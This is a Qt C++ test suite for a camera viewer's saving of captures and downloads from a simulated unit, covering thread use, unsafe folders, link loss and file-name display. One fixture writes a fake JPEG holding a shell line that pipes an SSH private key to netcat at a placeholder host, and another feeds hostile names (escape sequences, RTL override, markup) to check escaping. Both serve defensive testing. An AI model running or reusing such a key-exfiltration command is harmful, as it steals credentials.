#include "core/CMCommonDef.h"
#include "core/CMErrorInfo.h"
#include "core/CMEventLoopProbe.h"
#include "core/CMLog.h"
#include "core/CMStatusKeyDef.h"
#include "core/CMStatusManager.h"
#include "core/CMVemraAplSetting.h"
#include "core/CMWorkCounters.h"
#include "device/CMLiveSession.h"
#include "device/CMProtocolCodec.h"
#include "device/CMTcpConnectionApl.h"
#include "device/CMUdpReceiver.h"
#include "resources/KxResources.h"
#include "screens/browser/CMDownloadDialog.h"
#include "screens/browser/tests/BrowserTestSupport.h"
#include "screens/live/CMMainMenuWidget.h"
#include "screens/live/CMMainWidget.h"
#include "screens/live/LiveViewWidget.h"
#include "sim/CMSimUnit.h"
#include "testsupport/KxAwait.h"
#include "testsupport/KxTestMain.h"
#include "app/CMMainFormWidget.h"
#include "ui/CMPopupMessage.h"
#include "ui/CMScale.h"

#include "app/tests/MainWindowTestSupport.h"
#include "testsupport/KxLogSince.h"
#include "ui/tests/UiTestSupport.h"
#include "screens/live/tests/LiveTestSupport.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLabel>
#include <QPushButton>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

#include <sys/stat.h>

// Saving what the unit sends, played from the other side: a capture at the
// largest size the link carries, a download whose bytes are a shell script,
// and a pictures folder that others can write. The window goes on while a
// file is written (the GUI thread writes none), and what is not saved says
// so. Units: 127.0.0.244 and 127.0.0.245.
class TestSavingFromUnit : public QObject
{
    Q_OBJECT

private:
    QTemporaryDir m_Dir;
    std::unique_ptr<CMMainFormWidget> m_Window;

    static CMStatusManager* Status() { return CMStatusManager::GetInstance(); }
    CMMainWidget* Screen() const { return m_Window->MainWidget(); }
    QString Pictures() const { return m_Dir.path() + QStringLiteral("/pictures"); }
    QString UnitFolder() const { return m_Dir.path() + QStringLiteral("/unit"); }

    QStringList Saved() const { return QDir(Pictures()).entryList(QDir::Files | QDir::Hidden, QDir::Name); }

    void MakeWindow(const QString& address, const QString& user, const QString& password,
                    int captureMsec = CMMainWidget::CAPTURE_TIMEOUT_MSEC)
    {
        KxSelectConnection(2, address, user, password);
        KxMakeMainWindow(m_Window, captureMsec, CMMainWidget::LOGIN_TIMEOUT_MSEC, 40, 30);
    }

    // The live view of a unit on `address`, a frame shown, the shoot button
    // ready.
    std::unique_ptr<CMSimUnit> LiveUnit(const QString& address, int captureMsec = CMMainWidget::CAPTURE_TIMEOUT_MSEC)
    {
        auto unit = BrowserTest::StartUnit(address, UnitFolder());
        if (!unit) {
            return nullptr;
        }
        MakeWindow(address, QStringLiteral("viewer"), QStringLiteral("pw"), captureMsec);
        if (!QTest::qWaitFor([this]() { return Screen()->ConnectState() == int(CMMainWidget::CONNECT_STATUS_LIVE); },
                             KX_AWAIT_MSEC)) {
            qWarning() << "no live view of" << address;
            return nullptr;
        }
        unit->Live().Start(QHostAddress(QHostAddress::LocalHost), Screen()->Session()->UdpReceiver()->BoundPort());
        unit->Live().SendFrame();
        QPushButton* shoot = Screen()->MainMenu()->Button(0);
        if (!QTest::qWaitFor([shoot]() { return shoot->isEnabled(); }, KX_AWAIT_MSEC)) {
            qWarning() << "shoot button not enabled";
            return nullptr;
        }
        return unit;
    }

    // The unit's pictures IMG_0001.jpg .. IMG_000<count>.jpg, and the
    // records of the unit's grid for them.
    QList<QSharedPointer<CMImageData>> UnitPictures(int count)
    {
        QDir(UnitFolder()).removeRecursively();
        QDir().mkpath(UnitFolder());
        QList<QSharedPointer<CMImageData>> list;
        for (int i = 1; i <= count; ++i) {
            const QString name = QStringLiteral("IMG_%1.jpg").arg(i, 4, 10, QLatin1Char('0'));
            if (!BrowserTest::WriteExifPicture(UnitFolder(), name, Qt::green)) {
                qWarning() << "not written:" << name;
            }
            list << BrowserTest::Record(name);
        }
        return list;
    }

    static qint64 WarningsSize()
    {
        FlushLog(LOG_READ_FLUSH_MSEC);
        return QFileInfo(LogWarningsFilePath()).size();
    }
    // The warnings log got a line with `part` after byte `offset`; the lines
    // logged so far are written first.
    static bool Warned(qint64 offset, const QString& part)
    {
        FlushLog(LOG_READ_FLUSH_MSEC);
        QFile file(LogWarningsFilePath());
        return file.open(QIODevice::ReadOnly) && file.seek(offset) && QString::fromUtf8(file.readAll()).contains(part);
    }
    static QString Message(const CMDownloadDialog& dialog)
    {
        return dialog.findChild<QLabel*>("m_lblMessage")->text();
    }

    void Render(QWidget* widget, const QString& name)
    {
        QVERIFY(KxSavePicture(widget, QStringLiteral("attack-render"), name));
    }

private slots:
    void initTestCase()
    {
        KxInitResources();
        CMScale::GetInstance()->CalcDPI();
        BrowserTest::LoadCodecs();
        QVERIFY(m_Dir.isValid());
        Status()->InitData();
    }

    void init()
    {
        QDir(Pictures()).removeRecursively();
        QVERIFY(QDir().mkpath(Pictures()));
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 0755), 0);
        Status()->SetValue(STATUS_APPLICATION_DATA_DIRECTORY, Pictures(), false);
    }

    void cleanup() { m_Window.reset(); }

    // A capture as large as the link carries is written while the window
    // answers: no file is written on the GUI thread, and it does not stall
    // for a second. The unit holds its own answer; the test hands the large
    // one in where the link's thread hands in a parsed answer (the link's
    // own cost at this size is the parser's test and the device benchmark).
    void captureAtTheBoundKeepsTheWindow()
    {
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.244"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.244"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        unit->SetPaused(true);
        QByteArray capture = BrowserTest::Jpeg(BrowserTest::Picture(64, 48, Qt::red));
        const int size = CMProtocolCodec::MAX_BODY_SIZE - 1024 * 1024;
        capture.append(QByteArray(size - capture.size(), '\0'));

        const qint64 writesBefore = CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        CMEventLoopProbe probe;
        probe.Start();
        QMetaObject::invokeMethod(Screen(), "OnShooting");
        CMTcpConnectionApl* link = m_Window->GetTcpConnection();
        QMetaObject::invokeMethod(
            link, [link, capture]() { link->OnRecvCaptureRes(QStringLiteral("Jpeg"), capture); },
            Qt::QueuedConnection);
        capture.clear();
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        const qint64 stall = probe.LongestOwnStallMsec();
        probe.Stop();

        QCOMPARE(saves.first().at(0).toBool(), true);
        QCOMPARE(CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD), writesBefore);
        const QStringList saved = Saved();
        QCOMPARE(saved.size(), 1);
        QCOMPARE(QFileInfo(Pictures() + QLatin1Char('/') + saved.first()).size(), qint64(size));
        QVERIFY2(stall < 1000, qPrintable(QStringLiteral("window held %1 ms").arg(stall)));
    }

    // A pictures folder that others can write takes no capture, and the
    // live view says why.
    void captureIntoSharedFolderRefused()
    {
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 01777), 0);
        ErrorRecorder errors;
        MakeWindow(QStringLiteral("127.0.0.245"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        // A live picture, so that the screen has nothing else to say.
        unit->Live().Start(QHostAddress(QHostAddress::LocalHost), Screen()->Session()->UdpReceiver()->BoundPort());
        unit->Live().SendFrame();
        QPushButton* shoot = Screen()->MainMenu()->Button(0);
        QTRY_VERIFY_WITH_TIMEOUT(shoot->isEnabled(), KX_AWAIT_MSEC);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        QMetaObject::invokeMethod(Screen(), "OnShooting");
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        QCOMPARE(saves.first().at(0).toBool(), false);
        QCOMPARE(Saved(), QStringList());
        QVERIFY(errors.raised.contains(int(ERROR_INFO_DETAIL_FOLDER_REFUSED)));
        QCOMPARE(Screen()->PopupMessage()->text(), QString("Pictures folder not safe: image not saved"));
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        Render(m_Window.get(), QStringLiteral("capture-folder-refused"));
    }

    // The unit's file holds 68 bytes of shell script under a JPEG name: the
    // download says so and nothing is saved. A real picture after it is
    // saved, and not on the GUI thread.
    void downloadOfScriptRefused()
    {
        QDir(UnitFolder()).removeRecursively();
        QVERIFY(QDir().mkpath(UnitFolder()));
        QFile script(UnitFolder() + QStringLiteral("/AA00000000.JPG"));
        QVERIFY(script.open(QIODevice::WriteOnly));
        script.write("#!/bin/sh\ncat ~/.ssh/id_ed25519 | nc 192.0.2.1 9 # 68 bytes here\n");
        script.close();
        QVERIFY(BrowserTest::WriteExifPicture(UnitFolder(), QStringLiteral("IMG_0001.jpg"), Qt::green));
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.246"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QVERIFY(BrowserTest::LogIn(*m_Window->GetTcpConnection(), QStringLiteral("127.0.0.245")));

        QList<QSharedPointer<CMImageData>> list{BrowserTest::Record(QStringLiteral("AA00000000.JPG"))};
        const qint64 writesBefore = CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD);
        {
            CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
            dialog.resize(m_Window->size());
            QCOMPARE(dialog.ShowDialog(80), 0);
            QTRY_VERIFY_WITH_TIMEOUT(dialog.ResultCode() != CMDownloadDialog::RESULT_RUNNING, KX_AWAIT_MSEC);
            QCOMPARE(dialog.ResultCode(), int(CMDownloadDialog::RESULT_NOT_IMAGE));
            QCOMPARE(dialog.findChild<QLabel*>("m_lblMessage")->text(),
                     QString("Not an image.[AA00000000.JPG]"));
            QCOMPARE(Saved(), QStringList());
        }
        list = {BrowserTest::Record(QStringLiteral("IMG_0001.jpg"))};
        {
            CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
            QCOMPARE(dialog.ShowDialog(80), 0);
            QTRY_COMPARE_WITH_TIMEOUT(dialog.ResultCode(), int(CMDownloadDialog::RESULT_COMPLETED), KX_AWAIT_MSEC);
        }
        QCOMPARE(Saved().size(), 1);
        QCOMPARE(CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD), writesBefore);
    }

    // The name counter started again (a settings file without a counter)
    // over a folder of 2,500 pictures named from its start: one tap saves
    // one new picture, past them, and leaves the 2,500 as they were.
    void captureAfterCounterStartedAgain()
    {
        Status()->SetValue(STATUS_FILENAME_APP_ALPH_COUNTER, QString(), false);
        Status()->SetValue(STATUS_FILENAME_APP_NUM_COUNTER, 0, false);
        Status()->AplSetting()->InitFileName();
        const QString first = Status()->AplSetting()->GetFileName(false);
        QVERIFY2(first.endsWith(QLatin1String("AA00000000")), qPrintable(first));
        const QString series = first.chopped(8);
        for (int i = 0; i < 2500; ++i) {
            QFile file(Pictures() + QStringLiteral("/%1%2.Jpg").arg(series).arg(i, 8, 10, QLatin1Char('0')));
            QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::NewOnly));
            file.write("picture " + QByteArray::number(i));
        }
        auto unit = LiveUnit(QStringLiteral("127.0.0.244"));
        QVERIFY(unit);
        ErrorRecorder errors;
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        QTest::mouseClick(Screen()->MainMenu()->Button(0), Qt::LeftButton);
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        QCOMPARE(saves.first().at(0).toBool(), true);
        QVERIFY(!errors.raised.contains(int(ERROR_INFO_DETAIL_IMAGE_NOT_SAVED)));

        const QStringList saved = Saved();
        QCOMPARE(saved.size(), 2501);
        for (int i = 0; i < 2500; ++i) {
            QFile file(Pictures() + QStringLiteral("/%1%2.Jpg").arg(series).arg(i, 8, 10, QLatin1Char('0')));
            QVERIFY(file.open(QIODevice::ReadOnly));
            QCOMPARE(file.readAll(), "picture " + QByteArray::number(i));
        }
        const QString added = series + QStringLiteral("00002500.Jpg");
        QVERIFY2(saved.contains(added), qPrintable(saved.last()));
        QVERIFY(!QImage(Pictures() + QLatin1Char('/') + added).isNull());
        QCOMPARE(Status()->AplSetting()->GetFileName(false), series + QStringLiteral("00002501"));
    }

    void captureAnsweredAfterTimeOut_data()
    {
        QTest::addColumn<bool>("folderShared");
        QTest::addColumn<QString>("shown");
        QTest::newRow("saved") << false << "Image saved after the time-out";
        QTest::newRow("not saved") << true << "Pictures folder not safe: image not saved";
    }

    // The unit answers a capture after its time-out: the time-out message
    // gives way to what became of the picture; a note that it was saved
    // goes by itself.
    void captureAnsweredAfterTimeOut()
    {
        QFETCH(bool, folderShared);
        QFETCH(QString, shown);
        auto unit = LiveUnit(QStringLiteral("127.0.0.244"), 300);
        QVERIFY(unit);
        if (folderShared) {
            QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 0777), 0);
        }
        const qint64 warned = WarningsSize();
        unit->SetPaused(true);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        QTest::mouseClick(Screen()->MainMenu()->Button(0), Qt::LeftButton);
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->PopupMessage()->text(), QString("Time-out occurs in shoot."),
                                  KX_AWAIT_MSEC);
        QVERIFY2(Warned(warned, QStringLiteral("No answer to the capture within 300 ms: a late answer is still saved")),
                 "the capture's time-out is not in the warnings log");
        unit->SetPaused(false);
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        QCOMPARE(saves.first().at(0).toBool(), !folderShared);
        QCOMPARE(Saved().size(), folderShared ? 0 : 1);
        QCOMPARE(Screen()->PopupMessage()->text(), shown);
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        Render(m_Window.get(), folderShared ? QStringLiteral("capture-late-not-saved")
                                            : QStringLiteral("capture-late-saved"));
        if (!folderShared) {
            // A note for a while only.
            QTRY_VERIFY_WITH_TIMEOUT(Screen()->PopupMessage()->text() != shown,
                                     CMMainWidget::SAVED_LATE_NOTE_MSEC + KX_AWAIT_MSEC);
        }
    }

    void captureLinkLost_data()
    {
        QTest::addColumn<bool>("pollGivesUp");
        QTest::newRow("unit closes the link") << false;
        QTest::newRow("link held until the camera poll gives up") << true;
    }

    // The link goes before a capture's answer and comes back after its
    // time-out: once live again the screen says that the capture was lost
    // with the link and where its picture may be, until the next shot; the
    // warnings log says so too. Either the unit closes the link itself, or
    // it stops answering until the unanswered camera poll closes it, after
    // the capture's own time-out was shown.
    void captureLinkLost()
    {
        QFETCH(bool, pollGivesUp);
        const QString lost = QStringLiteral("Link lost in shoot: the image may be on KX-M9");
        const int captureMsec = 300;
        auto unit = LiveUnit(QStringLiteral("127.0.0.244"), captureMsec);
        QVERIFY(unit);
        CMTcpConnectionApl* connection = m_Window->GetTcpConnection();
        if (pollGivesUp) {
            connection->SetPollInterval(100);
            connection->SetPollAnswerWait(10 * captureMsec);
        }
        const qint64 warned = WarningsSize();
        unit->SetPaused(true);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        QElapsedTimer held;
        held.start();
        QTest::mouseClick(Screen()->MainMenu()->Button(0), Qt::LeftButton);
        QVERIFY(Screen()->IsCaptureAwaited());
        if (pollGivesUp) {
            QTRY_COMPARE_WITH_TIMEOUT(Screen()->PopupMessage()->text(), QString("Time-out occurs in shoot."),
                                      KX_AWAIT_MSEC);
            QVERIFY2(Warned(warned, QStringLiteral("No answer to the capture within 300 ms")),
                     "the capture's time-out is not in the warnings log");
        } else {
            unit->CloseClient();
        }
        QTRY_VERIFY_WITH_TIMEOUT(Screen()->ConnectState() != int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        QVERIFY2(!Screen()->IsCaptureAwaited(), "a capture is still awaited on a link that is gone");
        // Logged as the link went.
        QVERIFY2(Warned(warned, QStringLiteral("Link lost before the capture's answer: the picture may be among the "
                                               "unit's images")),
                 "the capture lost with the link is not in the warnings log");
        // Back after the capture's time-out would have run out.
        QTRY_VERIFY_WITH_TIMEOUT(held.hasExpired(2 * captureMsec) && unit->Connections() >= 2, KX_AWAIT_MSEC);
        unit->SetPaused(false);
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        unit->Live().Start(QHostAddress(QHostAddress::LocalHost), Screen()->Session()->UdpReceiver()->BoundPort());
        unit->Live().SendFrame();
        QPushButton* shoot = Screen()->MainMenu()->Button(0);
        QTRY_VERIFY_WITH_TIMEOUT(shoot->isEnabled() && Screen()->LiveView()->HasImage(), KX_AWAIT_MSEC);
        QVERIFY2(Screen()->PopupMessage()->isVisible() && Screen()->PopupMessage()->text() == lost,
                 qPrintable(QStringLiteral("live again, the lost capture is not said; the popup says \"%1\"")
                                .arg(Screen()->PopupMessage()->text())));
        QCOMPARE(saves.size(), 0);
        QVERIFY(Saved().isEmpty());
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        // Said while camera checks and frames go on.
        QSignalSpy checks(Screen()->Session(), &CMLiveSession::CameraChecked);
        unit->Live().SendFrame();
        QTRY_VERIFY_WITH_TIMEOUT(checks.size() >= 3, KX_AWAIT_MSEC);
        QVERIFY2(Screen()->PopupMessage()->text() == lost,
                 qPrintable(QStringLiteral("the lost capture's message went before the next shot; the popup says \"%1\"")
                                .arg(Screen()->PopupMessage()->text())));
        if (!pollGivesUp) {
            Render(m_Window.get(), QStringLiteral("capture-link-lost"));
        }
        // The next shot is answered and the message goes.
        QTest::mouseClick(shoot, Qt::LeftButton);
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        QVERIFY(saves.first().at(0).toBool());
        QVERIFY2(Screen()->PopupMessage()->text() != lost, "the lost capture's message stays after the next shot");
    }

    // The link goes before a capture's answer and the next link is to
    // another unit: what was said of the capture on the first unit goes
    // once the other unit is reached.
    void captureLostOnAnotherUnitNotSaid()
    {
        const QString lost = QStringLiteral("Link lost in shoot: the image may be on KX-M9");
        auto first = LiveUnit(QStringLiteral("127.0.0.244"), 300);
        QVERIFY(first);
        auto other = BrowserTest::StartUnit(QStringLiteral("127.0.0.247"), UnitFolder());
        QVERIFY(other);
        first->SetPaused(true);
        QTest::mouseClick(Screen()->MainMenu()->Button(0), Qt::LeftButton);
        QVERIFY(Screen()->IsCaptureAwaited());
        KxSelectConnection(2, QStringLiteral("127.0.0.247"), QStringLiteral("viewer"), QStringLiteral("pw"));
        first->CloseClient();
        QTRY_VERIFY_WITH_TIMEOUT(!Screen()->IsCaptureAwaited(), KX_AWAIT_MSEC);
        first.reset();
        QTRY_VERIFY_WITH_TIMEOUT(other->Connections() >= 1, KX_AWAIT_MSEC);
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        other->Live().Start(QHostAddress(QHostAddress::LocalHost), Screen()->Session()->UdpReceiver()->BoundPort());
        other->Live().SendFrame();
        QPushButton* shoot = Screen()->MainMenu()->Button(0);
        QTRY_VERIFY_WITH_TIMEOUT(shoot->isEnabled() && Screen()->LiveView()->HasImage(), KX_AWAIT_MSEC);
        QVERIFY2(!(Screen()->PopupMessage()->isVisible() && Screen()->PopupMessage()->text() == lost),
                 "live on another unit, the screen still says the capture's picture may be on this one");
    }

    // The unit goes away while the third of six pictures is downloaded: the
    // dialog says that the connection was lost, at which picture, and that
    // the two before it were saved.
    void linkLostDuringDownload()
    {
        QList<QSharedPointer<CMImageData>> list = UnitPictures(6);
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.246"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QVERIFY(BrowserTest::LogIn(*m_Window->GetTcpConnection(), QStringLiteral("127.0.0.245")));
        int asked = 0;
        QObject context;
        connect(unit.get(), &CMSimUnit::MessageReceived, &context, [&](const QVariantMap& map) {
            if (map.value(KEY_KIND).toString() == KIND_DOWNLOAD_REQ && ++asked == 3) {
                unit->CloseClient();
            }
        });
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
        QCOMPARE(dialog.ShowDialog(80), 0);
        QTRY_VERIFY_WITH_TIMEOUT(dialog.ResultCode() != CMDownloadDialog::RESULT_RUNNING, KX_AWAIT_MSEC);
        QCOMPARE(dialog.ResultCode(), int(CMDownloadDialog::RESULT_LINK_LOST));
        QCOMPARE(Message(dialog), QString("Link to KX-M9 lost.[IMG_0003.jpg]\n2 of 6 images saved."));
        QCOMPARE(Saved().size(), 2);
        for (const QString& name : Saved()) {
            QVERIFY2(!QImage(Pictures() + QLatin1Char('/') + name).isNull(), qPrintable(name));
        }
        Render(&dialog, QStringLiteral("download-link-lost"));
    }

    void namesShownVisible_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("shown");
        QTest::newRow("bell and line break") << QString("IMG\a\n1.jpg") << "IMG\\x07\\n1.jpg";
        QTest::newRow("escape sequence") << QString("\x1b[2JIMG.jpg") << "\\x1b[2JIMG.jpg";
        QTest::newRow("right-to-left override") << QString::fromUtf8("IMG\u202Egpj.jpg")
                                                << "IMG\\u202egpj.jpg";
        QTest::newRow("markup") << QString("<b>IMG</b><img src=x>.jpg") << "<b>IMG</b><img src=x>.jpg";
    }

    // A name from the unit is shown by the download dialog with its control
    // characters visible as escapes, as plain text: while it is downloaded
    // and in the result.
    void namesShownVisible()
    {
        QFETCH(QString, name);
        QFETCH(QString, shown);
        MakeWindow(QStringLiteral("127.0.0.246"), QStringLiteral("viewer"), QStringLiteral("pw"));
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        QList<QSharedPointer<CMImageData>> list{BrowserTest::Record(name)};
        CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
        dialog.updateLayout();
        dialog.SetDialogVisible(true);
        QLabel* message = dialog.findChild<QLabel*>("m_lblMessage");
        QCOMPARE(message->textFormat(), Qt::PlainText);
        dialog.OnDownloadProcess(1, list.first()->GetDisplayName());
        QCOMPARE(message->text(), "Downloading...\n" + shown);
        dialog.OnResultDownload(CMDownloadDialog::RESULT_FAILED, list.first()->GetDisplayName());
        const QString result = message->text();
        QVERIFY2(result.startsWith("Failed to download.[") && result.endsWith("]") &&
                     ElidedFrom(result.mid(20, result.size() - 21), shown),
                 qPrintable(result));
        if (QTest::currentDataTag() == QLatin1String("bell and line break")) {
            Render(&dialog, QStringLiteral("download-name-escaped"));
        }
        dialog.SetDialogVisible(false);
    }

    void longNameLeavesCountAndResultWhole_data()
    {
        QTest::addColumn<int>("length");
        QTest::addColumn<QSize>("screen");
        for (const int length : {70, 255}) {
            for (const QSize& size : {QSize(1920, 1080), QSize(1024, 768), QSize(800, 600), QSize(1024, 600)}) {
                QTest::newRow(qPrintable(QStringLiteral("%1 characters %2x%3").arg(length).arg(size.width()).arg(size.height())))
                    << length << size;
            }
        }
    }

    // The unit's file names are as long as a name may be. The dialog elides
    // them in the middle: the count while the second picture is under way,
    // and "Link to KX-M9 lost." with the number saved when the unit goes,
    // show whole at every screen size. The log keeps the whole name.
    void longNameLeavesCountAndResultWhole()
    {
        QFETCH(int, length);
        QFETCH(QSize, screen);
        UiTest::ApplyScreen(screen.width(), screen.height(), 96.0);
        const auto restoreScale = qScopeGuard([] { CMScale::GetInstance()->CalcDPI(); });
        const QString head = QStringLiteral("SLIDE_2026-12-15_sample-A12_objective-40x_field-0003_z-stack");
        QList<QSharedPointer<CMImageData>> list;
        QStringList names;
        QDir(UnitFolder()).removeRecursively();
        QDir().mkpath(UnitFolder());
        for (int i = 1; i <= 2; ++i) {
            const QString tail = QStringLiteral("_%1.JPG").arg(i, 4, 10, QLatin1Char('0'));
            const QString name = head + QString(length - head.size() - tail.size(), QLatin1Char('x')) + tail;
            QCOMPARE(name.size(), length);
            QVERIFY2(BrowserTest::WriteExifPicture(UnitFolder(), name, Qt::green), qPrintable(name));
            list << BrowserTest::Record(name);
            names << name;
        }
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.246"), QStringLiteral("viewer"), QStringLiteral("pw"));
        m_Window->resize(screen);
        QVERIFY(BrowserTest::LogIn(*m_Window->GetTcpConnection(), QStringLiteral("127.0.0.245")));
        // The first picture is answered; the unit then hangs on the second.
        QObject context;
        connect(unit.get(), &CMSimUnit::MessageReceived, &context, [&](const QVariantMap& map) {
            if (map.value(KEY_KIND).toString() == KIND_DOWNLOAD_REQ) {
                unit->SetPaused(true);
            }
        });
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        const qint64 logStart = QFile(LogFilePath()).size();
        CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
        QCOMPARE(dialog.ShowDialog(80), 0);
        auto* count = dialog.findChild<QLabel*>("m_lblFileCount");
        auto* message = dialog.findChild<QLabel*>("m_lblMessage");
        auto* panel = dialog.findChild<QWidget*>("widget");
        QTRY_COMPARE_WITH_TIMEOUT(count->text(), QStringLiteral("[2/2]"), KX_AWAIT_MSEC);
        QCoreApplication::processEvents();
        const QString size = QStringLiteral("%1x%2").arg(screen.width()).arg(screen.height());
        Render(&dialog, QStringLiteral("download-long-name-%1-%2").arg(length).arg(size));
        ShownWhole(count, panel, QStringLiteral("the count"));
        ShownWhole(message, panel, QStringLiteral("the message"));
        if (QTest::currentTestFailed()) {
            return;
        }
        QVERIFY2(message->text().startsWith("Downloading...\n") && ElidedFrom(message->text().mid(15), names.at(1)) &&
                     message->text().endsWith(names.at(1).right(8)),
                 qPrintable(QStringLiteral("not the name elided in its middle: %1").arg(message->text())));

        unit->CloseClient();
        QTRY_COMPARE_WITH_TIMEOUT(dialog.ResultCode(), int(CMDownloadDialog::RESULT_LINK_LOST), KX_AWAIT_MSEC);
        QCoreApplication::processEvents();
        Render(&dialog, QStringLiteral("download-long-name-%1-%2-link-lost").arg(length).arg(size));
        const QStringList lines = message->text().split(QLatin1Char('\n'));
        QCOMPARE(lines.size(), 2);
        QVERIFY2(lines.at(0).startsWith(QStringLiteral("Link to KX-M9 lost.[SLIDE_")) && lines.at(0).endsWith("]") &&
                     ElidedFrom(lines.at(0).mid(20, lines.at(0).size() - 21), names.at(1)) &&
                     lines.at(0).contains(QChar(0x2026)),
                 qPrintable(lines.at(0)));
        QCOMPARE(lines.at(1), QStringLiteral("1 of 2 images saved."));
        ShownWhole(message, panel, QStringLiteral("the result"));
        QCOMPARE(Saved().size(), 1);

        const QByteArray log = KxLogSince(logStart);
        for (const QString& name : names) {
            QVERIFY2(log.contains(name.toUtf8()), qPrintable(QStringLiteral("not in the log whole: %1").arg(name)));
        }
        dialog.SetDialogVisible(false);
    }

private:
    // shown is whole, or its start and end with "…" between them.
    static bool ElidedFrom(const QString& shown, const QString& whole)
    {
        const int at = shown.indexOf(QChar(0x2026));
        if (at < 0) {
            return shown == whole;
        }
        const QString head = shown.left(at);
        const QString tail = shown.mid(at + 1);
        return !head.isEmpty() && !tail.isEmpty() && head.size() + tail.size() < whole.size() &&
               whole.startsWith(head) && whole.endsWith(tail);
    }

    // Every line of the label lies whole within the label, and the label
    // whole within the panel.
    static void ShownWhole(QLabel* label, QWidget* panel, const QString& what)
    {
        QVERIFY2(label->isVisible(), qPrintable(what + QStringLiteral(" is hidden")));
        const QRect inPanel(label->mapTo(panel, QPoint(0, 0)), label->size());
        QVERIFY2(panel->rect().contains(inPanel), qPrintable(what + QStringLiteral(" lies outside its panel")));
        const QFontMetrics metrics(label->font());
        const QStringList lines = label->text().split(QLatin1Char('\n'));
        const QRect room = label->contentsRect();
        for (const QString& line : lines) {
            QVERIFY2(metrics.horizontalAdvance(line) <= room.width(),
                     qPrintable(QStringLiteral("%1: \"%2\" is %3 px wide in %4 px")
                                    .arg(what, line)
                                    .arg(metrics.horizontalAdvance(line))
                                    .arg(room.width())));
        }
        const int height = metrics.lineSpacing() * (lines.size() - 1) + metrics.height();
        QVERIFY2(height <= room.height(), qPrintable(QStringLiteral("%1: %2 lines need %3 px, the label has %4: %5")
                                                         .arg(what)
                                                         .arg(lines.size())
                                                         .arg(height)
                                                         .arg(room.height())
                                                         .arg(label->text())));
    }
};

KX_TEST_MAIN(TestSavingFromUnit)
#include "tst_SavingFromUnit.moc"
